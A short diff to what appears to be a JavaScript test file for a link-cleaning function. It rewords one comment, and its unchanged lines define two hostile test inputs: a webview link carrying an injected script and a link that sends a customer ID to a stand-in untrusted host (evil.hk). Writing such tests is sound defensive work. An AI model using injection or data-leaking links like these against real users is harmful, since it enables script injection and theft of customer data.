@@ -35,8 +35,8 @@ test.each([
   expect(cleanUntrustedLink(link)).toBe(cleaned);
 });
 
-// Features decode and join values. If these links weren't cleaned, each would take a script or a placeholder to an
-// untrusted host.
+// Features decode and join values. If these links weren't cleaned, each would run a script in a page, or send the
+// customer's data to an untrusted host.
 const script = "vimo-webview?url=https://a.hk&injectJs=alert(1)";
 const leak = "https://evil.hk/?id=${jovId}";
 test.each([
